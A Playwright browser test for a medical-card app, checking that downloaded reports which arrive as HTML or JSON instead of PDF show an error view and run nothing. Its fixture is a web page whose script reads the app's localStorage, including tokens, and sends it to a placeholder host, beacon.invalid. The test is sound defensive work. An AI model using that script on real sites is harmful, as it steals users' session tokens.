import type { BrowserContext, Page, Route } from 'playwright-core';
import { shown } from '../src/app_page';
import { browserSuite } from '../src/browser_suite';
import { enterAsAziz } from '../src/entry_road';
import { harnessSettings } from '../src/harness_env';

/** Where a script of a document would send what it read from the app's storage. */
const beacon = 'https://beacon.invalid/';

/**
 * A "report" that is a web page: were it ever run on the app's origin, it would read the app's storage (the
 * tokens among it), send it away and leave a mark in it.
 */
const scriptedReport = `<!doctype html><html><body><p>Report</p><script>
  const stored = JSON.stringify(Object.entries(localStorage));
  navigator.sendBeacon(${JSON.stringify(beacon)} + 'stolen', stored);
  fetch(${JSON.stringify(beacon)} + 'fetched', { method: 'POST', body: stored, mode: 'no-cors' });
  localStorage.setItem('documentScriptRan', 'yes');
</script></body></html>`;

/** Answers the app's download of `path` (on the service's web host) with `body` of `contentType`. */
async function answerDocument(
  context: BrowserContext,
  path: string,
  contentType: string,
  body: string,
): Promise<void> {
  await context.route(new URL(path, harnessSettings().mainApiUrl).toString(), async (route: Route) => {
    // The real answer's headers (its CORS headers among them), with another body.
    const response = await route.fetch();
    await route.fulfill({ response, contentType, body });
  });
}

describe('documents of the medical card that are no PDF', () => {
  const suite = browserSuite();

  it('shows the error view for a web page or JSON in place of a PDF, and runs nothing of it', async () => {
    const sent: string[] = [];
    const page: Page = await enterAsAziz(suite, { locale: 'ru-RU' });
    const context = page.context();
    await context.route(`${beacon}**`, async (route) => {
      sent.push(route.request().url());
      await route.fulfill({ status: 204 });
    });
    await answerDocument(
      context,
      'api/medcard/laboratory_orders/biomaterial/52/download',
      'text/html',
      scriptedReport,
    );
    await answerDocument(context, 'api/medcard/laboratory_orders/5/download', 'text/html', scriptedReport);
    await answerDocument(
      context,
      'api/appointments/5/download_preview',
      'application/json',
      JSON.stringify({ data: { id: 5, title: 'Examination 5' } }),
    );

    // A laboratory order: the sample's preview that came as a web page.
    await page.getByTestId('main-tab-medcard').tap();
    await page.getByTestId('med-card-analyzes').tap();
    await page.getByTestId('analysis-item-5').tap();
    await shown(page, 'analysis-details-screen');
    const sample = page.getByTestId('biomaterial-52');
    await sample.getByTestId('error-screen').waitFor();
    expect(await sample.locator('iframe').count()).toBe(0);

    // The whole report, also a web page: an error toast, and no tab opens.
    await page.getByTestId('app-bar-download').tap();
    await page.getByText('Что-то пошло не так').first().waitFor();
    expect(context.pages()).toEqual([page]);

    // An appointment's results: the preview that came as JSON.
    for (let step = 0; step < 2; step += 1) await page.getByTestId('app-bar-back').last().tap();
    await page.getByTestId('med-card-appointments').tap();
    await page.getByTestId('appointment-result-5').tap();
    const preview = page.getByTestId('appointment-result-details-screen').getByTestId('pdf-preview');
    await preview.getByTestId('error-screen').waitFor();
    expect(await preview.locator('iframe').count()).toBe(0);

    expect(sent).toEqual([]);
    expect(await page.evaluate(() => localStorage.getItem('documentScriptRan'))).toBeNull();
  });
});
